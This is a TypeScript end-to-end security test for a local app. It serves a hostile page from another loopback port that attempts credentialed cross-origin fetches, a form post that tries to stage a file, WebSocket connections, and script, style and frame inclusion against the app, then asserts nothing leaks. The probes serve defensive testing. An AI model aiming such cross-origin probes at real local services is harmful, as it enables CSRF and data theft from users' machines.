/**
 * A page served from another loopback port, in the same browser profile as an open window, tries
 * every way a web page has to reach the core: fetch (cors and no-cors, with credentials), a form
 * posted into a frame, WebSockets on several paths, the core's scripts and page included as
 * scripts, styles and a frame. It reads nothing, opens nothing, stages nothing, and the real
 * window goes on working. (Cookies planted for the core's port and replayed from outside the
 * browser are in test/e2e/window-host-attacker.test.ts.)
 */
import { promises as fs } from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { startHarness, type Harness } from '../e2e/harness.js';

let h: Harness;
let foreign: http.Server;
let foreignOrigin: string;
const reports: string[] = [];

beforeAll(async () => {
  h = await startHarness();
  const core = h.core.origin;
  const bundle = (await fs.readdir(path.join('dist', 'ui', 'assets'))).find((f) => f.endsWith('.js'))!;
  foreign = http.createServer((req, res) => {
    if (req.url?.startsWith('/report')) {
      reports.push(decodeURIComponent(req.url.slice('/report?'.length)));
      res.end();
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end(`<!doctype html><body>
<iframe name="alvo" id="alvo"></iframe>
<form id="form" method="POST" action="${core}/stage?name=formulario.txt" enctype="text/plain" target="alvo">
  <input name="x" value="y"></form>
<script>
  const report = (t) => fetch('/report?' + encodeURIComponent(t));
  const tries = [];
  const attempt = (what, run) => tries.push(Promise.resolve().then(run).then(
    (r) => report('LEU ' + what + ': ' + String(r).slice(0, 80)),
    (e) => report('nada ' + what)));
  for (const p of ['/', '/?token=x', '/assets/${bundle}', '/stage?name=a', '/ws', '/open-window']) {
    attempt('fetch cors ' + p, () => fetch('${core}' + p, { credentials: 'include' }).then((r) => r.text()));
    attempt('fetch no-cors ' + p, () => fetch('${core}' + p, { mode: 'no-cors', credentials: 'include', method: 'POST', body: 'x' })
      .then((r) => { if (r.type === 'opaque') throw new Error('opaque'); return r.text(); }));
  }
  for (const p of ['/ws', '/', '/ws?token=x']) {
    attempt('websocket ' + p, () => new Promise((resolve, reject) => {
      const ws = new WebSocket('${core.replace('http', 'ws')}' + p);
      ws.onopen = () => { ws.send(new Uint8Array([0x81, 0xa1, 0x74, 0xa5, 0x68, 0x65, 0x6c, 0x6c, 0x6f])); };
      ws.onmessage = () => resolve('mensagem');
      ws.onerror = () => reject(new Error('erro'));
      ws.onclose = () => reject(new Error('fechado'));
    }));
  }
  for (const p of ['/', '/assets/${bundle}', '/?token=x']) {
    attempt('script ' + p, () => new Promise((resolve, reject) => {
      const s = document.createElement('script');
      s.src = '${core}' + p;
      s.onload = () => resolve('carregou');
      s.onerror = () => reject(new Error('erro'));
      document.head.appendChild(s);
    }));
    attempt('estilo ' + p, () => new Promise((resolve, reject) => {
      const l = document.createElement('link');
      l.rel = 'stylesheet';
      l.href = '${core}' + p;
      l.onload = () => resolve('carregou');
      l.onerror = () => reject(new Error('erro'));
      document.head.appendChild(l);
    }));
  }
  attempt('moldura', () => new Promise((resolve, reject) => {
    const f = document.createElement('iframe');
    f.src = '${core}/';
    f.onload = () => { try { resolve(f.contentDocument.body.innerText || 'vazio'); } catch { reject(new Error('outra origem')); } };
    document.body.appendChild(f);
    setTimeout(() => reject(new Error('sem carga')), 4000);
  }));
  document.getElementById('form').submit();
  Promise.allSettled(tries).then(() => setTimeout(() => report('fim ' + tries.length), 500));
</script></body>`);
  });
  await new Promise<void>((r) => foreign.listen(0, '127.0.0.1', r));
  foreignOrigin = `http://127.0.0.1:${(foreign.address() as { port: number }).port}`;
});

afterAll(async () => {
  await h?.stop();
  await new Promise((r) => foreign?.close(r));
});

test('a page on another loopback port reads, opens and stages nothing', async () => {
  const win = await h.openWindow();
  const visit = await win.context.newPage();
  const consoleErrors: string[] = [];
  visit.on('console', (m) => consoleErrors.push(m.text()));
  await visit.goto(`${foreignOrigin}/`);
  await expect.poll(() => reports.find((r) => r.startsWith('fim ')), { timeout: 20_000 }).toBeTruthy();
  const tried = reports.filter((r) => !r.startsWith('fim '));
  console.log(`foreign page: ${tried.length} attempts`, tried);
  expect(tried.length).toBe(Number(reports.find((r) => r.startsWith('fim '))!.slice(4)));
  expect(tried.filter((r) => r.startsWith('LEU '))).toEqual([]);
  // The frame the core would have been drawn in holds nothing of it.
  const frame = visit.frames().find((f) => f.url().startsWith(h.core.origin));
  if (frame) expect(await frame.content().catch(() => '')).not.toMatch(/tavrin|Tavrin/);
  // Nothing was staged by the form or the posts.
  const staged = await fs.readdir(path.join(h.core.dataDir, 'staging'), { recursive: true }).catch(() => []);
  expect(staged.map(String).filter((n) => /formulario|\ba\b/.test(n))).toEqual([]);
  await visit.close();
  // The real window is untouched: still the same window, still answered.
  expect((await win.request('get-settings')).ok).toBe(true);
  expect(win.errors).toEqual([]);
  await win.close();
});
